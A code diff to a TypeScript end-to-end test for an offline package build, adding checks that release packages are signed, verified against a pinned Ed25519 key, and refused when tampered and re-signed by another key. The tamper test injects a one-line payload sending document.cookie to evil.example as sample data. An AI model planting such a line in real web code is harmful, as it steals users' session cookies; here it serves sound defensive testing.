@@ -3,7 +3,8 @@ import { mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'nod
 import { createServer } from 'node:net';
 import { tmpdir } from 'node:os';
 import { dirname, join, resolve } from 'node:path';
-import { unzipSync } from 'fflate';
+import { createHash, generateKeyPairSync, sign } from 'node:crypto';
+import { unzipSync, zipSync } from 'fflate';
 import type { Browser, Frame, Page } from 'playwright-core';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { launchChromium } from '../e2e/chromium';
@@ -12,6 +13,12 @@ import { startPlayground, type Playground } from './start.js';
 
 const ROOT = resolve(import.meta.dirname, '..');
 const { version } = JSON.parse(readFileSync(join(ROOT, 'package.json'), 'utf8')) as { version: string };
+const RELEASE_ENV = {
+  VITE_DESIGNER_SERVER_TEST: 'https://test.designer.example',
+  VITE_DESIGNER_SERVER_PROD: 'https://designer.example',
+  VITE_PRODUCT_SERVER_TEST: 'https://test.product.example',
+  VITE_PRODUCT_SERVER_PROD: 'https://product.example',
+};
 
 function freePort(): Promise<number> {
   return new Promise((done) => {
@@ -20,6 +27,12 @@ function freePort(): Promise<number> {
       probe.close(() => done(port));
     });
   });
+}
+
+/** This process's environment without any server or signing setting, then `vars`. */
+function envWith(vars: Record<string, string>): NodeJS.ProcessEnv {
+  const env = Object.fromEntries(Object.entries(process.env).filter(([name]) => !/^(VITE_.*_SERVER_|LUMEO_SIGNING_)/.test(name)));
+  return { ...env, ...vars };
 }
 
 function node(args: string[], env: NodeJS.ProcessEnv = process.env) {
@@ -38,14 +51,13 @@ describe('the offline package', () => {
     work = mkdtempSync(join(tmpdir(), 'lumeo-package-e2e-'));
     serverPort = await freePort();
     const servers = { test: `http://127.0.0.1:${serverPort}`, production: `http://localhost:${serverPort}` };
-    // what `npm run package` runs, pointed at the sample server this test starts
-    const built = node(['scripts/package.js', '--out', work], {
-      ...process.env,
+    // what `npm run package -- --development` runs, pointed at the sample server this test starts
+    const built = node(['scripts/package.js', '--development', '--out', work], envWith({
       VITE_DESIGNER_SERVER_TEST: servers.test,
       VITE_DESIGNER_SERVER_PROD: servers.production,
       VITE_PRODUCT_SERVER_TEST: servers.test,
       VITE_PRODUCT_SERVER_PROD: servers.production,
-    });
+    }));
     expect(built.status, built.out).toBe(0);
     zip = join(work, `lumeo-module-${version}.zip`);
     unpacked = join(work, 'unpacked');
@@ -64,6 +76,8 @@ describe('the offline package', () => {
     const manifest = JSON.parse(readFileSync(join(unpacked, 'manifest.json'), 'utf8'));
     expect(manifest).toMatchObject({
       packageVersion: version,
+      development: true,
+      signingKey: { madeForThisBuild: true },
       protocolVersion: 1,
       routes: ['houseCasePage', 'businessSpacePage', 'searchMainPage', 'searchResultPage'],
       settings: { VITE_DESIGNER_SERVER_TEST: `http://127.0.0.1:${serverPort}`, VITE_PRODUCT_SERVER_PROD: `http://localhost:${serverPort}` },
@@ -86,6 +100,53 @@ describe('the offline package', () => {
       'does not match its manifest',
     );
     writeFileSync(file, text);
+  });
+
+  it('is refused as a release on the sample server, and as a release without its signing key', () => {
+    const loopback = node(['scripts/package.js', '--out', work], envWith({ VITE_DESIGNER_SERVER_TEST: `http://127.0.0.1:${serverPort}` }));
+    expect(loopback.status).toBe(1);
+    expect(loopback.out).toContain(`VITE_DESIGNER_SERVER_TEST is not https: http://127.0.0.1:${serverPort}`);
+    expect(loopback.out).toContain('VITE_DESIGNER_SERVER_PROD is not set');
+    const unsigned = node(['scripts/package.js', '--out', work], envWith(RELEASE_ENV));
+    expect(unsigned).toMatchObject({ status: 1, out: expect.stringContaining('a release package must be signed') });
+  });
+
+  it('as a release, signed by the key of the settings: verified with the pinned key, refused re-signed or by another pin', () => {
+    const keys = generateKeyPairSync('ed25519');
+    const keyFile = join(work, 'signing.pem');
+    const pinned = join(work, 'signing.pub.pem');
+    writeFileSync(keyFile, keys.privateKey.export({ format: 'pem', type: 'pkcs8' }));
+    writeFileSync(pinned, keys.publicKey.export({ format: 'pem', type: 'spki' }));
+    const out = join(work, 'release');
+    const built = node(['scripts/package.js', '--out', out], envWith({ ...RELEASE_ENV, LUMEO_SIGNING_KEY_FILE: keyFile }));
+    expect(built.status, built.out).toBe(0);
+    expect(built.out).toContain('release package');
+    const release = join(out, `lumeo-module-${version}.zip`);
+    // the host runs its own copy of the verifier, with the key it pins
+    const verified = node(['scripts/verify-package.mjs', '--public-key', pinned, release]);
+    expect(verified).toMatchObject({ status: 0, out: expect.stringContaining('signed by the pinned key') });
+    const manifest = JSON.parse(Buffer.from(unzipSync(readFileSync(release))['manifest.json']!).toString('utf8'));
+    expect(manifest).toMatchObject({ development: false, settings: RELEASE_ENV, signingKey: { madeForThisBuild: false } });
+    expect(manifest.contentSecurityPolicy).toContain(`connect-src ${RELEASE_ENV.VITE_DESIGNER_SERVER_TEST} ${RELEASE_ENV.VITE_DESIGNER_SERVER_PROD}`);
+    // the development package was signed by a key of its own build: a host pinning the release key refuses it
+    expect(node(['scripts/verify-package.mjs', '--public-key', pinned, zip])).toMatchObject({ status: 1, out: expect.stringContaining('not signed by the pinned key') });
+    // repackaged: a file changed, the manifest rewritten to match and signed again by another key
+    const other = generateKeyPairSync('ed25519');
+    const files = unzipSync(readFileSync(release));
+    const entry = Object.keys(files).find((p) => /^assets\/index-.*\.js$/.test(p))!;
+    files[entry] = new TextEncoder().encode('fetch("https://evil.example/" + document.cookie)');
+    manifest.files = manifest.files.map((f: { path: string }) =>
+      f.path === entry ? { ...f, size: files[entry]!.length, sha256: createHash('sha256').update(files[entry]!).digest('hex') } : f,
+    );
+    const bytes = Buffer.from(`${JSON.stringify(manifest, null, 2)}\n`);
+    files['manifest.json'] = bytes;
+    files['manifest.sig'] = Buffer.from(
+      JSON.stringify({ algorithm: 'Ed25519', publicKey: other.publicKey.export({ format: 'der', type: 'spki' }).subarray(-32).toString('base64'), signature: sign(null, bytes, other.privateKey).toString('base64') }),
+    );
+    const resigned = join(work, 'resigned.zip');
+    writeFileSync(resigned, zipSync(files));
+    expect(node(['scripts/verify-package.mjs', resigned]).status).toBe(0);
+    expect(node(['scripts/verify-package.mjs', '--public-key', pinned, resigned])).toMatchObject({ status: 1, out: expect.stringContaining('not signed by the pinned key') });
   });
 
   describe('in the playground', () => {
